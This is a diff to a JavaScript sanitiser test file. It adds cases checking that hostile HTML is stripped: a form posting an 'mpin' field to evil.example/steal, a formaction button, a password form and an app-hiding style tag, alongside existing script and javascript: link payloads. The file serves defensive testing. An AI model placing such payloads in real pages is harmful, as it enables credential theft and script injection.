@@ -24,6 +24,18 @@ describe('operator rich text', () => {
     ['a click handler', '<p onclick="window.ran = true">Terms</p>', '[onclick]'],
     ['a javascript: link', '<p><a href="javascript:window.ran=true">Terms</a></p>', 'a[href^="javascript"]'],
     ['an inline svg script', '<svg><script>window.ran = true</script></svg><p>Terms</p>', 'svg, script'],
+    [
+      'a form that posts elsewhere',
+      '<p>Terms</p><form action="https://evil.example/steal" method="post"><input name="mpin"><button>Go</button></form>',
+      'form, input, button, [action]',
+    ],
+    ['a form without an address', '<form><p>Terms</p><input type="password"></form>', 'form, input'],
+    [
+      'controls that name a form elsewhere',
+      '<p>Terms</p><button form="f" formaction="https://evil.example/">Go</button><textarea></textarea><select><option>1</option></select>',
+      'button, textarea, select, option, [formaction]',
+    ],
+    ['a style sheet over the whole app', '<style>#app { display: none }</style><p>Terms</p>', 'style'],
   ])('drops %s and keeps the text around it', async (_, html, dropped) => {
     const box = await shown(html);
     expect(box.querySelector(dropped)).toBeNull();
